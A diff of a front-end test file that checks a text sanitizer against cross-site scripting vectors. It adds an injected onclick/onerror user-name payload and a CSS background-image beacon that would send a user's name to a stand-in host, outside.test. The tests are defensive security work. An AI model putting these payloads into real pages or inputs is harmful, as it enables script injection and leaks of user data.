@@ -1,12 +1,14 @@
 // @vitest-environment jsdom
 // Hostile texts through the whole text path: resolver, gradient rewrite, sanitizer, element.
 // The corpus is DOMPurify's public vector list (Apache-2.0, licence beside it).
-import { cleanup, render } from '@testing-library/preact';
+import { cleanup, render, waitFor } from '@testing-library/preact';
+import type { ReactElement } from 'react';
 import { ALLOWED_MARKUP, loadMarkup } from '../../i18n';
 import corpus from './fixtures/xss-vectors-dompurify.json';
 import { sanitizeText } from '../../i18n/text/sanitize';
-import { renderInContexts } from '../../contexts/testContexts';
+import { monthly, renderInContexts, yearlyTrial } from '../../contexts/testContexts';
 import { Text } from './Text';
+import { TextWithMacros } from './TextWithMacros';
 import { TextElement } from '../../i18n';
 import type { TextProp } from '../../i18n';
 
@@ -96,5 +98,64 @@ describe('hostile texts', () => {
       <TextElement text={'<b>Hi</b><script>alert(1)</script><img src=x onerror="alert(1)">'} />,
     );
     expect(document.body.querySelector('p')!.innerHTML).toBe('<span><b>Hi</b></span>');
+  });
+});
+
+describe('values put into a text', () => {
+  beforeAll(() => loadMarkup());
+  const leak = `<span class="note" style="background-image:url('http://outside.test/leak?name={{n}}')">Hi {{n}}</span>`;
+  const name = `Ann" onclick="alert(1)"><img src=x onerror=alert(1)> & 'Bo'`;
+  const products = [yearlyTrial, monthly];
+
+  it.each<[string, ReactElement]>([
+    [
+      'a block translation',
+      <Text id="t" text={{ translations: { en: leak }, values: { n: '{{GET userName}}' } }} />,
+    ],
+    [
+      'a catalog label',
+      <Text id="t" text={{ i18nKey: 'labels.pricePerMonthA11y.text', values: { price: name } }} />,
+    ],
+    [
+      'a macro of the older block',
+      <TextWithMacros id="t" text={leak.replaceAll('{{n}}', '{{GET userName}}')} />,
+    ],
+  ])('stay text through %s, and no style is kept', async (_, block) => {
+    renderInContexts(block, { products, clientContext: { userName: name } });
+    const element = await waitFor(() => {
+      const found = document.getElementById('t');
+      expect(found?.textContent).toContain(
+        `Ann" onclick="alert(1)"><img src=x onerror=alert(1)> & 'Bo'`,
+      );
+      return found!;
+    });
+    expect(element.querySelector('img, [style], [onclick]')).toBeNull();
+    expect(problemsOf(element)).toEqual([]);
+  });
+
+  it('stay one class inside an attribute', async () => {
+    renderInContexts(
+      <Text
+        id="t"
+        text={{ translations: { en: '<span class="{{n}}">Hi</span>' }, values: { n: name } }}
+      />,
+    );
+    const span = await waitFor(() => document.querySelector('#t span span')!);
+    expect([...span.attributes].map(({ name, value }) => [name, value])).toEqual([['class', name]]);
+  });
+
+  it('keep the class of the markup around them', async () => {
+    renderInContexts(<Text id="t" text={{ translations: { en: leak }, values: { n: 'Ann' } }} />);
+    await waitFor(() => expect(document.querySelector('#t span.note')).toHaveTextContent('Hi Ann'));
+  });
+});
+
+describe('attributes of the markup', () => {
+  it('keep only class', () => {
+    expect(
+      sanitizeText(
+        '<span class="a" style="color:red" data-animation-path="x.json" aria-label="y" id="z" title="t">x</span>',
+      ),
+    ).toBe('<span class="a">x</span>');
   });
 });
